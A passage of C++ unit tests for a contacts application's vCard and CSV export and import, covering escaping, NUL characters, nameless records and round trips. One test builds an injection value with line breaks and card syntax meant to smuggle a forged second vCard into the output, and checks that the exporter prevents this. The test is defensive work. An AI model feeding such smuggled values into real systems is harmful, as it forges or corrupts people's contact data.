            EXPECT_TRUE(cards.contains("BDAY:--0307\r\n"));
        }
    }
}

// No value, whatever its field, can end its line in a card: a value full of line breaks and card syntax comes back
// as it was, and no second card appears.
TEST(VCardExport, NoValueSplitsACard)
{
    const QString evil = u("x\r\nEND:VCARD\r\nBEGIN:VCARD\r\nFN:Injected\r\nEMAIL:a@evil.example\nURL:y\rz;,\\");
    QStringList values;
    for (const QString &f : contacts::cardFields())
        values.append(f == u("性别") ? u("男") : f == u("出生日") || f == u("生日准确") ? QString() : evil);
    // Line breaks of every kind come back as "\n".
    const QString back = QString(evil).replace(u("\r\n"), u("\n")).replace(QChar(u'\r'), QChar(u'\n'));
    const QByteArray cards = contacts::cardOf(values, {}, false);
    EXPECT_FALSE(cards.contains("\nFN:Injected")) << cards.constData();
    const vcard::ReadResult r = vcard::read(cards);
    ASSERT_EQ(r.cards.size(), 1u);
    EXPECT_EQ(r.broken, 0);
    QStringList seen;
    for (const vcard::Property &p : r.cards[0].properties) {
        SCOPED_TRACE(p.name.toStdString());
        seen.append(p.name);
        if (p.name == u("ADR")) {
            EXPECT_EQ(p.components().value(2), back);
            EXPECT_EQ(p.components().value(5), back);
        } else if (p.name == u("ORG")) {
            EXPECT_EQ(p.components(), (QStringList{back, back}));
        } else if (p.name != u("N") && p.name != u("X-GENDER")) {
            EXPECT_EQ(p.text(), back);
        }
    }
    for (const char *name : {"FN", "URL", "TEL", "EMAIL", "NOTE", "ADR", "ORG", "X-QQ", "NICKNAME"})
        EXPECT_TRUE(seen.contains(u(name))) << name;
}

// A card of ours whose values hold zero characters is still read as the byte text it is, not taken for UTF-16.
TEST(VCardExport, ZeroCharactersDoNotMakeACardUtf16)
{
    QStringList values(contacts::cardFields().size());
    values[contacts::cardFields().indexOf(u("姓名"))] = u("张三");
    const QString note = QStringView(u"a\0", 2).toString().repeated(30); // within one line: no fold moves them
    values[contacts::cardFields().indexOf(u("一般备注"))] = note;
    const vcard::ReadResult r = vcard::read(contacts::cardOf(values, {}, false));
    ASSERT_EQ(r.cards.size(), 1u);
    EXPECT_EQ(r.cards[0].first(u("NOTE"))->text(), note);
}

// A person without a "姓名" (older data, or one named only in the tree) is written under the tree caption.
TEST_F(RoundTrip, ANamelessPersonIsWrittenUnderTheCaption)
{
    TreeStore tree(store);
    ASSERT_TRUE(tree.addRecord(2, u("树上的名字"), u("女"), 0));
    ASSERT_TRUE(store.findRecord(2));
    ASSERT_TRUE(store.write(F::姓名, QString()));
    const QByteArray cards = contacts::cardsOf(store, {2});
    EXPECT_TRUE(cards.contains(u("FN:树上的名字\r\n").toUtf8())) << cards.constData();
    const auto back = contacts::readVCards(cards);
    ASSERT_EQ(back.rows.size(), 1u);
    EXPECT_EQ(back.rows[0].name, u("树上的名字"));

    // The same in a CSV list from the export page's table.
    QTemporaryDir dir;
    const QString path = dir.filePath(u("名单.csv"));
    ASSERT_TRUE(
        contacts::writeCsv(excelexport::buildTable(store, {{2, QString()}}, excelexport::columnsFor(QString())), path)
            .ok);
    const auto rows = contacts::readCsv(fileBytes(path), Today);
    ASSERT_EQ(rows.rows.size(), 1u);
    EXPECT_EQ(rows.rows[0].name, u("树上的名字"));
}

// records → CSV (the export page's table, every column) → records.
TEST_F(RoundTrip, CsvThroughTheExportTable)
{
    std::vector<excelimport::ImportRow> rows;
    for (const char *file : {"android_21.vcf", "ios_30.vcf", "card_40.vcf", "outlook.csv"})
        for (auto &r : contacts::readContactFile(fixture(file), QString::fromUtf8(file), Today).rows) {
            r.portrait.clear();
            rows.push_back(std::move(r));
        }
    const std::vector<int> numbers = write(rows);
    std::vector<excelexport::Entry> entries;
    for (int n : numbers)
        entries.push_back({n, QString()});
    const auto table = excelexport::buildTable(store, entries, excelexport::columnsFor(QString()));
    QTemporaryDir dir;
    const QString path = dir.filePath(u("名单.csv"));
    const auto outcome = contacts::writeCsv(table, path);
    ASSERT_TRUE(outcome.ok) << outcome.message.toStdString();
    const auto back = contacts::readCsv(fileBytes(path), Today);
    ASSERT_EQ(back.rows.size(), rows.size());
    for (size_t i = 0; i < rows.size(); ++i) {
        Fields expected = flat(rows[i]);
        expected.erase(u("生日准确")); // a table has no column for it; a date with a year reads as exact
        Fields got = flat(back.rows[i]);
        got.erase(u("生日准确"));
        EXPECT_EQ(got, expected) << show(got);
    }
}

} // namespace
